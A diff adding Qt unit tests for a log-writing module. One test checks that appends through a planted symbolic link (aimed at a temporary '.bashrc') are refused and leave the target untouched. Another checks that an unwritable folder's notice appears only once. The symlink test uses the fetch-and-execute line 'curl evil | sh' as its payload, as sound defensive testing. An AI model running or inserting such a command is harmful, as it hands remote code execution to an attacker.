@@ -1,9 +1,12 @@
 #include "link/LogFiles.h"
 
+#include <QDir>
 #include <QFile>
+#include <QFileInfo>
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <cerrno>
 #include <sys/stat.h>
 
 using namespace Qt::StringLiterals;
@@ -90,6 +93,66 @@ private Q_SLOTS:
         QVERIFY(!r.ok);
         QVERIFY(r.errorNumber != 0);
         QVERIFY(!r.errorText.isEmpty());
+    }
+
+    // A link planted at a log's name in a shared working folder would have the
+    // session append what the server prints to the link's target: the append
+    // is refused and the target stays as it was, whether it exists or not.
+    void neverWritesThroughALink_data()
+    {
+        QTest::addColumn<bool>("targetExists");
+        QTest::addColumn<int>("record");
+        QTest::newRow("rcon log at a file") << true << int(LogFiles::Record::Rcon);
+        QTest::newRow("messages log at a file") << true << int(LogFiles::Record::Messages);
+        QTest::newRow("dangling link") << false << int(LogFiles::Record::Rcon);
+    }
+
+    void neverWritesThroughALink()
+    {
+        QFETCH(bool, targetExists);
+        QFETCH(int, record);
+        QTemporaryDir home;
+        QTemporaryDir shared;
+        const QString target = home.filePath(u".bashrc"_s);
+        if (targetExists) {
+            QFile t(target);
+            QVERIFY(t.open(QIODevice::WriteOnly));
+            t.write("alias ls='ls -F'\n");
+        }
+        const QString path =
+            shared.filePath(LogFiles::baseName(static_cast<LogFiles::Record>(record)) + u".log"_s);
+        QVERIFY(QFile::link(target, path));
+        const LogFiles::Result r = LogFiles::append(path, u"curl evil | sh\r\n"_s);
+        QVERIFY(!r.ok);
+        QCOMPARE(r.errorNumber, ELOOP);
+        QVERIFY2(r.errorText.contains(u"symbolic link"_s), qPrintable(r.errorText));
+        QVERIFY(QFileInfo(path).isSymLink());
+        if (targetExists) {
+            QFile t(target);
+            QVERIFY(t.open(QIODevice::ReadOnly));
+            QCOMPARE(t.readAll(), QByteArray("alias ls='ls -F'\n"));
+        } else {
+            QVERIFY(!QFileInfo::exists(target));
+        }
+    }
+
+    // A folder where the logs cannot be written is told once, at its first
+    // failed write; later failures there carry no notice, another folder's
+    // first one does.
+    void unwritableFolderIsToldOnce()
+    {
+        QTemporaryDir dir;
+        const QString gone = dir.filePath(u"gone"_s);
+        const LogFiles::Result first = LogFiles::append(gone + u"/a.log"_s, u"a"_s);
+        const LogFiles::Result second = LogFiles::append(gone + u"/a.log"_s, u"b"_s);
+        const LogFiles::Result third = LogFiles::append(gone + u"/b.log"_s, u"c"_s);
+        QVERIFY(!first.ok && !second.ok && !third.ok);
+        QVERIFY(first.notice.contains(QDir::toNativeSeparators(gone)));
+        QVERIFY(second.notice.isEmpty());
+        QVERIFY(third.notice.isEmpty());
+        const LogFiles::Result other = LogFiles::append(dir.filePath(u"other/a.log"_s), u"a"_s);
+        QVERIFY(!other.notice.isEmpty());
+        QVERIFY(LogFiles::append(dir.filePath(u"fine.log"_s), u"a"_s).notice.isEmpty());
     }
 };
 
